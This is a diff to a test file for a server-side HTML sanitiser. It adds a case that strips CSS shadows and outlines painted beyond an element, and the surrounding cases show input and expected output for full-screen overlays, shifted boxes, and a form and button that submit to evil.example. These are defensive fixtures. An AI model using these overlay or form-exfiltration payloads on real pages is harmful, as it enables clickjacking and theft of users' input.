@@ -12,6 +12,7 @@ describe('server HTML sanitiser', () => {
     ['a full-screen layer', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;color:blue">x</div>', '<div style="width: 100vw; height: 100vh; color: blue;">x</div>'],
     ['a placed box', '<p style="position:absolute;top:-40px;left:0;right:0;bottom:0">x</p>', '<p>x</p>'],
     ['a moved box', '<span style="transform:translate(0,-900px);translate:10px;margin-top:-300px;margin-left:4px">x</span>', '<span style="margin-left: 4px;">x</span>'],
+    ['paint outside the box', '<b style="outline:9999px solid red;box-shadow:0 0 0 9999px red;text-shadow:0 -600px red;filter:drop-shadow(0 -600px red);color:red">x</b>', '<b style="color: red;">x</b>'],
     ['a style sheet', '<style>body{display:none}</style><b>x</b>', '<b>x</b>'],
     ['a form', '<form action="https://evil.example/steal" method="get"><input name="q"><button type="submit">Go</button></form>', '<input name="q"><button type="submit">Go</button>'],
     ['a button aimed at a form', '<button formaction="https://evil.example" form="f">Go</button>', '<button>Go</button>'],
